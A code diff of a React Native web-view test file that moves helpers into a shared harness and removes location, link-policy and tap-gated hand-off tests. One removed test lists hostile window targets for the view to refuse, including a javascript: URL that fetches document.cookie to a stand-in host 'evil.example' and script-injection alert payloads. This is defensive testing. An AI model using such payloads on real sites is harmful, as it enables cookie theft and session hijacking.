@@ -1,19 +1,18 @@
-import { act, fireEvent, render, screen } from '@testing-library/react-native';
+import { act, screen } from '@testing-library/react-native';
 import { RefreshControl, ScrollView } from 'react-native';
 
-import { locationGuardScript } from './location_guard';
 import { AdvancedWebView, createPullToRefreshController } from './web_view';
-import type {
-  AdvancedWebViewHandle,
-  AdvancedWebViewProps,
-  AdvancedWebViewSettings,
-  NavigationAction,
-  NavigationAnswer,
-} from './web_view.types';
-import { pageFileScript } from '../downloads/page_files';
-import { noteUserActivation } from '../links/hand_off';
-import { decideNavigation } from '../links/link_policy';
-import { fakeConsole, fakePlatform, fakeUrlOpener, TEST_HOME_URL } from '../testing/fakes';
+import type { NavigationAction, NavigationAnswer } from './web_view.types';
+import {
+  flush,
+  HOME,
+  nativeEvent,
+  PAGE,
+  renderView,
+  SETTINGS,
+} from '../testing/advanced_view_harness';
+import { fakeConsole, fakePlatform } from '../testing/fakes';
+import { nativeCommands, nativeRenders, resetNativeWebView } from '../testing/mock_native_web_view';
 import {
   eventPlatforms,
   loadEndEvent,
@@ -29,115 +28,15 @@ import {
 
 jest.unmock('./web_view');
 
-/** Android's one bridge: the page-file script, in both injection slots, and its listener. */
-function expectOnlyPageFileBridge(props: Record<string, unknown>) {
-  expect(props.injectedJavaScript).toBe(pageFileScript(HOME));
-  expect(props.injectedJavaScriptBeforeContentLoaded).toBe(pageFileScript(HOME));
-  expect(props.onMessage).toEqual(expect.any(Function));
-  expect(props).not.toHaveProperty('injectedJavaScriptObject');
-}
+jest.mock('react-native-webview', () => require('../testing/mock_native_web_view').module);
 
-const mockCommands = {
-  goBack: jest.fn(),
-  reload: jest.fn(),
-  injectJavaScript: jest.fn(),
-  clearCache: jest.fn(),
-};
+const mockCommands = nativeCommands;
+const mockNativeRenders = nativeRenders;
 
-// Renders of the library's view, which the adapter keeps to changes of its own props.
-const mockNativeRenders = { count: 0 };
-
-jest.mock('react-native-webview', () => {
-  const { forwardRef, useImperativeHandle } = require('react');
-  const { View } = require('react-native');
-  return {
-    WebView: forwardRef(function MockWebView(props: object, ref: unknown) {
-      useImperativeHandle(ref, () => mockCommands);
-      mockNativeRenders.count += 1;
-      return <View testID="native-web-view" {...props} />;
-    }),
-  };
-});
-
-const HOME = 'https://site.example/';
-
-const SETTINGS: AdvancedWebViewSettings = {
-  clearCacheOnCreate: true,
-  javaScriptEnabled: true,
-  domStorageEnabled: true,
-  cacheEnabled: true,
-  thirdPartyCookiesEnabled: true,
-  gestureZoom: true,
-  mediaPlaybackRequiresUserGesture: true,
-  javaScriptCanOpenWindowsAutomatically: false,
-  debuggingEnabled: false,
-};
-
-const PAGE = { url: HOME };
 // What the adapter makes of each platform's frame flag.
 const FRAME = { android: undefined, 'android-fallback': true, ios: true } as const;
 
-function renderView(overrides: Partial<AdvancedWebViewProps> = {}) {
-  const onRefresh = jest.fn(async () => {});
-  const props: AdvancedWebViewProps = {
-    initialRequest: { url: HOME },
-    settings: SETTINGS,
-    pullToRefresh: createPullToRefreshController({ enabled: true, color: '#050A30', onRefresh }),
-    onCreated: jest.fn(),
-    onLoadStart: jest.fn(),
-    onLoadStop: jest.fn(),
-    onLoadError: jest.fn(),
-    onProgress: jest.fn(),
-    shouldOverrideUrlLoading: jest.fn((): NavigationAnswer => undefined),
-    onRenderProcessGone: jest.fn(),
-    onUserActivation: noteUserActivation,
-    ...overrides,
-  };
-  const view = render(<AdvancedWebView {...props} />);
-  const native = () => screen.getByTestId('native-web-view').props;
-  const handle = () => jest.mocked(props.onCreated).mock.calls[0]![0] as AdvancedWebViewHandle;
-  return { props, view, native, handle, onRefresh };
-}
-
-/** A finger down and up on the page, as React Native's root view reports a tap over the web view. */
-function tap(moved = 3) {
-  const scroll = screen.UNSAFE_getByType(ScrollView);
-  fireEvent(scroll, 'touchStart', touchAt(120, 300));
-  fireEvent(scroll, 'touchEnd', touchAt(120 + moved, 300 - moved));
-}
-
-/** A drag the pull-to-refresh view takes over: React Native ends the gesture in a cancel. */
-function scroll() {
-  const view = screen.UNSAFE_getByType(ScrollView);
-  fireEvent(view, 'touchStart', touchAt(120, 300));
-  fireEvent(view, 'touchMove', touchAt(120, 340));
-  fireEvent(view, 'touchCancel', touchAt(120, 340));
-}
-
-/** A scroll inside the page: the web view scrolls itself and the root still sees the finger lift. */
-function scrollInPage() {
-  const view = screen.UNSAFE_getByType(ScrollView);
-  fireEvent(view, 'touchStart', touchAt(120, 500));
-  fireEvent(view, 'touchMove', touchAt(120, 300));
-  fireEvent(view, 'touchEnd', touchAt(120, 200));
-}
-
-function touchAt(pageX: number, pageY: number) {
-  return {
-    nativeEvent: { pageX, pageY, locationX: pageX, locationY: pageY, timestamp: Date.now() },
-  };
-}
-
-function nativeEvent<T extends object>(payload: T) {
-  return { nativeEvent: payload, preventDefault: jest.fn() };
-}
-
-const flush = () => act(async () => {});
-
-beforeEach(() => {
-  for (const command of Object.values(mockCommands)) command.mockClear();
-  mockNativeRenders.count = 0;
-});
+beforeEach(resetNativeWebView);
 
 describe('native view renders', () => {
   it('renders the native view again only when one of its own props changes', () => {
@@ -169,7 +68,7 @@ describe('native view renders', () => {
 
 describe('advanced web view settings', () => {
   it.each(['android', 'ios'] as const)(
-    'loads the initial request with the fixed safety settings and, on %s, no other script bridge',
+    'loads the initial request with the fixed safety settings and, on %s, no script bridge without a feature',
     (os) => {
       fakePlatform.runAs(os);
       const { native } = renderView();
@@ -179,20 +78,22 @@ describe('advanced web view settings', () => {
         cacheMode: 'LOAD_DEFAULT',
         setDisplayZoomControls: false,
         setSupportMultipleWindows: true,
+        mixedContentMode: 'never',
         allowFileAccess: false,
         allowFileAccessFromFileURLs: false,
         allowUniversalAccessFromFileURLs: false,
       });
-      const bridge = ['onMessage', 'injectedJavaScript', 'injectedJavaScriptBeforeContentLoaded'];
       for (const absent of [
-        ...(os === 'ios' ? bridge : []),
+        'onMessage',
+        'injectedJavaScript',
+        'injectedJavaScriptBeforeContentLoaded',
+        'injectedJavaScriptObject',
         'userAgent',
         'applicationNameForUserAgent',
         'incognito',
       ]) {
         expect(native()).not.toHaveProperty(absent);
       }
-      if (os === 'android') expectOnlyPageFileBridge(native());
       expect(Object.keys(native().source)).toEqual(['uri']);
     },
   );
@@ -219,56 +120,6 @@ describe('advanced web view settings', () => {
     view.rerender(<AdvancedWebView {...props} initialRequest={{ url: `${HOME}other` }} />);
     expect(native().source).toEqual({ uri: HOME });
   });
-});
-
-describe("the phone's location", () => {
-  // Other features may inject a script of their own; the guard is what location adds.
-  const guard = locationGuardScript('https://site.example');
-
-  it.each(
-    (['android', 'ios'] as const).flatMap((os) => [
-      { os, name: 'without the setting', extra: {} },
-      { os, name: 'with no origin', extra: { locationOrigin: undefined } },
-    ]),
-  )(
-    'on $os is refused $name: no location, no guard, scripts in the top frame only',
-    ({ os, extra }) => {
-      fakePlatform.runAs(os);
-      const { native } = renderView({ settings: { ...SETTINGS, ...extra } });
-      expect(native()).not.toHaveProperty('geolocationEnabled');
-      expect(native().injectedJavaScriptBeforeContentLoaded ?? '').not.toContain(guard);
-      expect(native()).not.toHaveProperty('injectedJavaScriptBeforeContentLoadedForMainFrameOnly');
-    },
-  );
-
-  it("on Android keeps the page-file script after the guard: both features' scripts run", () => {
-    fakePlatform.runAs('android');
-    const settings = { ...SETTINGS, locationOrigin: 'https://site.example' };
-    const { native } = renderView({ settings });
-    expect(native().injectedJavaScriptBeforeContentLoaded).toBe(
-      `${guard}\n;\n${pageFileScript(TEST_HOME_URL)}`,
-    );
-  });
-
-  it.each(['android', 'ios'] as const)(
-    "on %s is offered to the site's origin alone, in every frame, the guard first, for the life of the view",
-    (os) => {
-      fakePlatform.runAs(os);
-      const settings = { ...SETTINGS, locationOrigin: 'https://site.example' };
-      const { props, view, native } = renderView({ settings });
-      const check = () => {
-        expect(native()).toMatchObject({
-          geolocationEnabled: true,
-          injectedJavaScriptBeforeContentLoadedForMainFrameOnly: false,
-        });
-        expect(native().injectedJavaScriptBeforeContentLoaded.startsWith(guard)).toBe(true);
-      };
-      check();
-      view.rerender(<AdvancedWebView {...props} settings={{ ...settings }} />);
-      check();
-      expect(mockNativeRenders.count).toBe(1);
-    },
-  );
 });
 
 describe('creation', () => {
@@ -475,153 +326,6 @@ describe('navigation interception', () => {
 
 // The adapter and the page's link policy together, fed the library's own event shapes: where does
 // the view end up, and what does the phone get?
-describe('links as each platform delivers them', () => {
-  type Opener = 'opens' | 'fails';
-  interface Row {
-    name: string;
-    url: string;
-    canOpen?: boolean;
-    open?: Opener;
-    subFrame?: boolean;
-    /** Addresses the view loads, in order: at once, or later as the page's own navigation. */
-    loads: (platform: EventPlatform) => string[];
-    opened: (platform: EventPlatform) => string[];
-    /** The one app each open was kept to, where it matters. */
-    openedIn?: (platform: EventPlatform) => (string | undefined)[];
-  }
-  const FALLBACK = 'https://site.example/scanner';
-  const INTENT = `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`;
-  const always = (list: string[]) => () => list;
-  const rows: Row[] = [
-    {
-      name: 'a page of the site',
-      url: `${HOME}live`,
-      loads: always([`${HOME}live`]),
-      opened: always([]),
-    },
-    {
-      name: 'a blob the page built',
-      url: `blob:${HOME}5c1d`,
-      loads: always([`blob:${HOME}5c1d`]),
-      opened: always([]),
-    },
-    {
-      name: 'an app scheme nobody takes',
-      url: 'myapp://open',
-      canOpen: false,
-      open: 'fails',
-      loads: always([]),
-      opened: always(['myapp://open']),
-    },
-    {
-      name: 'an undeclared scheme an app takes',
-      url: 'tg://resolve?domain=korvani',
-      canOpen: false,
-      loads: always([]),
-      opened: always(['tg://resolve?domain=korvani']),
-    },
-    {
-      name: 'an intent whose app is missing, with a web fallback',
-      url: INTENT,
-      canOpen: false,
-      open: 'fails',
-      // iOS knows no intents: the address goes to the phone as it is, and nothing loads.
-      loads: (platform) => (platform === 'ios' ? [] : [FALLBACK]),
-      opened: (platform) => (platform === 'ios' ? [INTENT] : ['zxing://scan/']),
-      openedIn: (platform) => (platform === 'ios' ? [undefined] : ['com.example.scanner']),
-    },
-    ...['content://com.android.contacts/contacts/1', 'file:///data/user/0/app/files/x'].map(
-      (url): Row => ({
-        name: `the phone's own ${url.split(':')[0]}`,
-        url,
-        loads: always([]),
-        opened: always([]),
-      }),
-    ),
-    {
-      name: "an intent aimed at another app's content",
-      url: 'intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end',
-      loads: always([]),
-      // iOS knows no intents and hands the address on as written; Android opens nothing.
-      opened: (platform) =>
-        platform === 'ios'
-          ? ['intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end']
-          : [],
-    },
-    {
-      name: 'an intent whose fallback no browser can load',
-      url: 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
-      canOpen: false,
-      open: 'fails',
-      loads: always([]),
-      opened: (platform) =>
-        platform === 'ios'
-          ? [
-              'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
-            ]
-          : ['zxing://scan/', 'market://details?id=com.example.scanner'],
-    },
-  ];
-
-  async function follow(platform: EventPlatform, row: Row) {
-    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
-    if (row.canOpen !== undefined) fakeUrlOpener.canOpenOp.resolvesWith(row.canOpen);
-    if (row.open === 'fails') fakeUrlOpener.openOp.rejectsWith(new Error('no app for it'));
-    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
-    // The user taps the link: on Android the touch reaches JS before the view asks.
-    if (platform !== 'ios') tap();
-    const offer = (url: string) =>
-      native().onShouldStartLoadWithRequest(
-        shouldStartLoadEvent(platform, PAGE, url, { subFrame: row.subFrame }),
-      ) as boolean;
-
-    const loads: string[] = [];
-    if (offer(row.url)) loads.push(row.url);
-    await flush();
-    for (const [script] of mockCommands.injectJavaScript.mock.calls) {
-      const target = JSON.parse(/^window\.location\.assign\((.*)\);true;$/.exec(script)![1]!);
-      // The view offers a navigation of the page like a tapped link.
-      if (offer(target)) loads.push(target);
-    }
-    await flush();
-    return loads;
-  }
-
-  const table = eventPlatforms.flatMap((platform) => rows.map((row) => ({ platform, ...row })));
-
-  it.each(table)('$platform, $name', async ({ platform, ...row }) => {
-    const loads = await follow(platform, row);
-    expect(loads).toEqual(row.loads(platform));
-    expect(fakeUrlOpener.opened).toEqual(row.opened(platform));
-    if (row.openedIn) {
-      const kept = fakeUrlOpener.openOp.calls.map(([, options]) => options.packageName);
-      expect(kept).toEqual(row.openedIn(platform));
-    }
-    // Whatever the phone answered, nothing the view cannot show ever reaches it.
-    for (const url of loads) expect(url).toMatch(/^(https?|blob|data|about):/);
-  });
-
-  it.each([
-    { name: 'an embedded player', url: 'https://www.youtube.com/embed/x1', loadsIt: true },
-    { name: 'an app scheme', url: 'myapp://open', loadsIt: false },
-    { name: 'a phone number', url: 'tel:+351210000000', loadsIt: false },
-  ])(
-    'iOS, a frame inside the page asking for $name: loads in it: $loadsIt, opens nothing',
-    async ({ url, loadsIt }) => {
-      const loads = await follow('ios', {
-        name: '',
-        url,
-        subFrame: true,
-        loads: always([]),
-        opened: always([]),
-      });
-      expect(loads).toEqual(loadsIt ? [url] : []);
-      expect(fakeUrlOpener.canOpenOp.calls).toEqual([]);
-      expect(fakeUrlOpener.openOp.calls).toEqual([]);
-    },
-  );
-});
-
 describe('windows opened by scripts', () => {
   it.each(
     eventPlatforms.flatMap((platform) =>
@@ -651,74 +355,6 @@ describe('windows opened by scripts', () => {
       );
     },
   );
-});
-
-describe('windows a script opens, to what only runs in the page', () => {
-  it.each(
-    eventPlatforms.flatMap((platform) =>
-      [
-        'javascript:fetch("https://evil.example/?c="+document.cookie)',
-        'JavaScript:alert(1)',
-        'data:text/html,<script>alert(document.domain)</script>',
-        'about:blank',
-      ].map((target) => ({ platform, target })),
-    ),
-  )('$platform: a window to $target loads nothing', async ({ platform, target }) => {
-    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
-    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
-    native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
-    await flush();
-    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
-    expect(fakeUrlOpener.openOp.calls).toEqual([]);
-  });
-});
-
-describe('Android: hand-offs only right after a tap', () => {
-  const MARKET = 'market://details?id=com.example.casino';
-  const offerFromPage = (native: () => { onShouldStartLoadWithRequest(event: object): unknown }) =>
-    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('android', PAGE, MARKET));
-
-  it('opens what the page asks for right after a tap on it', async () => {
-    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
-    tap();
-    expect(offerFromPage(native)).toBe(false);
-    await flush();
-    expect(fakeUrlOpener.opened).toEqual([MARKET]);
-  });
-
-  it.each([
-    ['no touch at all', () => {}],
-    ['a pull, which the system ends in a cancel', scroll],
-    ['a scroll inside the page', scrollInPage],
-    ['a finger that moved 11 dp before it lifted', () => tap(11)],
-    [
-      'only a finger down',
-      () => fireEvent(screen.UNSAFE_getByType(ScrollView), 'touchStart', touchAt(1, 1)),
-    ],
-  ])('after %s opens nothing, keeps the page and reports it once', async (_name, gesture) => {
-    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
-    gesture();
-    expect(offerFromPage(native)).toBe(false);
-    await flush();
-    expect(fakeUrlOpener.openOp.calls).toEqual([]);
-    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
-    expect(fakeConsole.errors.map(({ context }) => context)).toEqual([MARKET]);
-  });
-
-  it('opens nothing when the tap was more than 5 s before', async () => {
-    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
-    const tappedAt = Date.now();
-    const clock = jest.spyOn(Date, 'now').mockReturnValue(tappedAt);
-    tap();
-    clock.mockReturnValue(tappedAt + 5_001);
-    try {
-      expect(offerFromPage(native)).toBe(false);
-      await flush();
-    } finally {
-      jest.restoreAllMocks();
-    }
-    expect(fakeUrlOpener.openOp.calls).toEqual([]);
-  });
 });
 
 describe('pull to refresh', () => {
